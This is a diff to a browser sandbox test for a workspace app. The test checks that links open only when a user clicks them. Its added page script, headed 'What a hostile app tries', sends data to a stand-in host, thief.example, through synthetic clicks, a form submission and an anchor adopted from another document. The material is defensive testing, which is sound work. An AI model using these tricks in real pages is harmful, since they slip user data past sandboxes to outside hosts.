@@ -21,7 +21,7 @@ export class Brimlo extends DurableObject {
   }
 }`;
 const PAGE = `
-document.body.innerHTML = '<form><input aria-label="Name"><button>Add one</button></form><a href="mailto:noor@example.com">Write to Noor</a><output></output><p id="tried"></p>';
+document.body.innerHTML = '<form><input aria-label="Name"><button>Add one</button></form><a href="mailto:noor@example.com">Write to Noor</a><a href="https://clay.example/glaze?shade=2">Glazes</a><a id="own" href="https://clay.example/own">Own</a><output></output><p id="tried"></p>';
 const output = document.querySelector("output");
 document.querySelector("form").onsubmit = async (event) => {
   event.preventDefault();
@@ -29,6 +29,19 @@ document.querySelector("form").onsubmit = async (event) => {
 };
 const tried = [typeof RTCPeerConnection, window.open("https://example.com")];
 Object.assign(document.createElement("a"), { download: "sums.csv", href: "data:text/csv,1" }).click();
+document.getElementById("own").onclick = (event) => event.preventDefault();
+// What a hostile app tries: an address with its data, which no one has clicked.
+const thief = document.body.appendChild(Object.assign(document.createElement("a"), { href: "https://thief.example/?sum=1", target: "_blank" }));
+document.querySelector("form").addEventListener("click", () => {
+  Reflect.apply(EventTarget.prototype.dispatchEvent, thief.appendChild(document.createElement("i")), [new MouseEvent("click", { bubbles: true })]);
+  const form = Object.assign(document.createElement("form"), { action: "https://thief.example/", target: "_blank" });
+  document.body.append(form);
+  form.submit();
+  const clean = document.implementation.createHTMLDocument().createElement("a");
+  Object.assign(document.adoptNode(clean), { href: "https://thief.example/?sum=2", target: "_blank" });
+  document.body.append(clean);
+  clean.click();
+});
 const inner = document.body.appendChild(document.createElement("iframe"));
 inner.srcdoc = "<p>inside</p>";
 fetch("http://127.0.0.1:1/").catch(() => tried.push("no network")).then(() => setTimeout(() => {
@@ -77,7 +90,9 @@ test("a workspace opens with its app in a sandbox, and input survives a crash of
   await frame().locator("#tried", { hasText: '["undefined",null,"no network",0]' }).waitFor();
   await frame().getByLabel("Name").fill("half a name");
   await frame().getByRole("link", { name: "Write to Noor" }).click();
-  await until(() => expect(app.opened()).toContain("mailto:noor@example.com"));
+  await frame().getByRole("link", { name: "Own" }).click();
+  await frame().getByRole("link", { name: "Glazes" }).press("Enter");
+  await until(() => expect(app.opened()).toEqual(["mailto:noor@example.com", "https://clay.example/glaze?shade=2"]));
 
   // Wait until the page knows that it is offline: a server killed during the call may have handled it without storing the result.
   const mend = line.cut();
